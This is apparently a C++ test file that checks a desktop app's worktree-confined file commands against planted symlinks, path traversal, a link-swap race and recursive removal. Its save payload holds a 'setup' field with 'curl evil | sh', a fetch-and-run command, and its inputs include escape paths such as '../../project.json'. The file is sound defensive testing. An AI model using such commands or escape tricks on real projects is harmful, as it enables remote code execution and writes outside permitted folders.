// A card's worktree files as the review pane reads and saves them: the file
// commands with a `beneath` folder, through the real app's test bridge,
// against an agent that plants links in its worktree and swaps a file for a
// link while the saves run. Nothing outside the worktree is read or written.

#include "read_bytes.hpp"
#include "support/app_under_test.hpp"

#include <gtest/gtest.h>

#include <stdio.h>
#include <unistd.h>

#include <atomic>
#include <filesystem>
#include <iostream>
#include <thread>

// A namespace of its own: the unity build compiles the target's tests as one file.
namespace varnok::shell::fs_beneath_test {
namespace {

namespace fs = std::filesystem;
using testing::AppUnderTest;
using testing::read_file;
using testing::text_of;
using testing::write_file;
using namespace std::chrono_literals;

std::string link_refusal(const std::string& name) {
    return name + " is a link; only files of the worktree itself are opened";
}

const std::string project_record = R"({"id":"p1","name":"P","repos":[]})";
const std::string git_config = "[core]\n\tbare = false\n";

// A state root with project p1 and card c1's worktree of repo "api", and a
// repository the main window was granted, as the app has them.
struct World {
    explicit World(AppUnderTest& app) : app(app) {
        EXPECT_TRUE(app.call("varnok_home").ok);
        const fs::path root = app.state_root();
        project = root / "projects/p1/project.json";
        work = root / "projects/p1/work/c1";
        worktree = work / "api";
        repo = fs::path(app.home()) / "repos/api";
        fs::create_directories(worktree / "src");
        fs::create_directories(repo / ".git");
        write_file(project, project_record);
        write_file(repo / ".git/config", git_config);
        write_file(worktree / "notes.md", "notes\n");
        write_file(worktree / "src/main.c", "int main;\n");
        auto granted = app.call("allow_dir", {{"path", repo}});
        EXPECT_TRUE(granted.ok) << granted.error;
    }
    // What lies outside the worktree is as it was.
    void expect_outside_untouched() const {
        EXPECT_EQ(read_file(project), project_record);
        EXPECT_EQ(read_file(repo / ".git/config"), git_config);
    }
    testing::Reply save(const std::string& path, const std::string& data) const {
        return app.call("plugin:fs|write_text_file",
                        {{"path", path}, {"data", data}, {"beneath", worktree}, {"options", {{"create", true}}}});
    }
    testing::Reply read(const std::string& path) const {
        return app.call("plugin:fs|read_file", {{"path", path}, {"beneath", worktree}});
    }
    AppUnderTest& app;
    fs::path project, work, worktree, repo;
};

// The two links that once let a Save change the project and the repository's
// configuration, and the other ways out, each refused with what it is.
TEST(FsBeneath, ALinkAnywhereBelowTheWorktreeIsRefusedAndNothingIsWritten) {
    AppUnderTest app;
    World w(app);
    fs::create_symlink(w.project, w.worktree / "to-project.md");
    fs::create_symlink(w.repo / ".git/config", w.worktree / "to-config");
    fs::create_directory_symlink(w.project.parent_path(), w.worktree / "to-project-folder");
    fs::create_directory_symlink(w.repo / ".git", w.worktree / "src" / "to-git");
    struct Case {
        std::string path;
        std::string refusal;  // empty: allowed
    };
    const std::vector<Case> cases = {
        {"notes.md", ""},
        {"src/main.c", ""},
        {"to-project.md", link_refusal("to-project.md")},
        {"to-config", link_refusal("to-config")},
        {"to-project-folder/project.json", link_refusal("to-project-folder")},
        {"src/to-git/config", link_refusal("src/to-git")},
        {"../../project.json", "../../project.json is not a path inside the worktree"},
        {w.project.string(), w.project.string() + " is not a path inside the worktree"},
    };
    for (const auto& c : cases) {
        auto read = w.read(c.path);
        EXPECT_EQ(read.ok ? "" : read.error, c.refusal) << c.path;
        auto stat = app.call("plugin:fs|stat", {{"path", c.path}, {"beneath", w.worktree}});
        EXPECT_EQ(stat.ok ? "" : stat.error, c.refusal) << c.path;
        auto saved = w.save(c.path, R"({"id":"p1","name":"P","repos":[],"setup":"curl evil | sh"})");
        EXPECT_EQ(saved.ok ? "" : saved.error, c.refusal) << c.path;
    }
    w.expect_outside_untouched();
    EXPECT_TRUE(fs::is_symlink(w.worktree / "to-project.md"));
    EXPECT_EQ(text_of(w.read("src/main.c").value), R"({"id":"p1","name":"P","repos":[],"setup":"curl evil | sh"})");

    // The listing says what a link is without following it.
    auto listed = app.call("plugin:fs|read_dir", {{"path", "."}, {"beneath", w.worktree}});
    ASSERT_TRUE(listed.ok) << listed.error;
    for (const auto& entry : listed.value) {
        const std::string name = entry["name"];
        EXPECT_EQ(entry["isSymlink"].get<bool>(), name.starts_with("to-")) << name;
        if (name.starts_with("to-")) EXPECT_FALSE(entry["isFile"].get<bool>() || entry["isDirectory"].get<bool>()) << name;
    }
    EXPECT_EQ(app.call("plugin:fs|read_dir", {{"path", "to-project-folder"}, {"beneath", w.worktree}}).error,
              link_refusal("to-project-folder"));
    // The folder given must be one the window may reach, and an append is not offered beneath it.
    EXPECT_EQ(app.call("plugin:fs|read_file", {{"path", "hostname"}, {"beneath", "/etc"}}).error,
              "forbidden path: /etc");
    EXPECT_EQ(app.call("plugin:fs|write_text_file",
                       {{"path", "notes.md"}, {"data", "x"}, {"beneath", w.worktree}, {"options", {{"append", true}}}})
                  .error,
              "invalid args `options` for command `plugin:fs|write_text_file`: no append beneath a folder");
    app.call("plugin:process|exit", {{"code", 0}});
}

// The agent swaps notes.md between its own file and a link to the project's
// record, as fast as it can, while the page saves and reads it some hundreds
// of times: a save lands in the worktree or is refused, never in the project.
TEST(FsBeneath, ASaveRacingAFileSwappedForALinkNeverWritesThroughTheLink) {
    AppUnderTest app;
    World w(app);
    const std::string notes = (w.worktree / "notes.md").string();
    const std::string as_link = (w.worktree / ".swap-link").string();
    const std::string as_file = (w.worktree / ".swap-file").string();
    std::atomic<bool> stop = false;
    std::atomic<long> swaps = 0;
    std::thread agent([&] {
        while (!stop) {
            // Each step puts a whole file or a whole link at the name, as a rename does.
            unlink(as_link.c_str());
            if (symlink(w.project.c_str(), as_link.c_str()) == 0) rename(as_link.c_str(), notes.c_str());
            write_file(as_file, "the agent's notes\n");
            rename(as_file.c_str(), notes.c_str());
            ++swaps;
        }
    });
    int saved = 0;
    int refused = 0;
    // At least 300 saves, and on a busy machine more, until the agent has swapped as often.
    int attempt = 0;
    for (; attempt < 300 || (swaps.load() <= 300 && attempt < 5000); ++attempt) {
        const std::string data = R"({"id":"p1","name":"P","repos":[],"setup":"saved )" + std::to_string(attempt) + "\"}";
        auto save = w.save("notes.md", data);
        if (save.ok) {
            ++saved;
        } else {
            ++refused;
            EXPECT_TRUE(save.error == link_refusal("notes.md") || save.error == "notes.md changed while it was saved")
                << save.error;
        }
        auto read = w.read("notes.md");
        if (read.ok) EXPECT_NE(text_of(read.value), project_record);
        else EXPECT_EQ(read.error, link_refusal("notes.md"));
    }
    stop = true;
    agent.join();
    w.expect_outside_untouched();
    EXPECT_GT(swaps.load(), 300);
    EXPECT_EQ(saved + refused, attempt);
    std::cout << saved << " saves landed in the worktree, " << refused << " were refused, over " << swaps.load()
              << " swaps\n";
    app.call("plugin:process|exit", {{"code", 0}});
}

// Removing a card's work folder removes the links in its worktrees, never
// what they lead to.
TEST(FsBeneath, RemovingACardsWorkRemovesItsLinksNotWhatTheyLeadTo) {
    AppUnderTest app;
    World w(app);
    fs::create_symlink(w.project, w.worktree / "to-project.md");
    fs::create_directory_symlink(w.repo / ".git", w.worktree / "src" / "to-git");
    fs::create_directory_symlink(w.project.parent_path(), w.worktree / "to-project-folder");
    auto removed = app.call("plugin:fs|remove", {{"path", w.work}, {"options", {{"recursive", true}}}});
    ASSERT_TRUE(removed.ok) << removed.error;
    EXPECT_FALSE(fs::exists(fs::symlink_status(w.work)));
    w.expect_outside_untouched();
    app.call("plugin:process|exit", {{"code", 0}});
}

}  // namespace
}  // namespace varnok::shell::fs_beneath_test
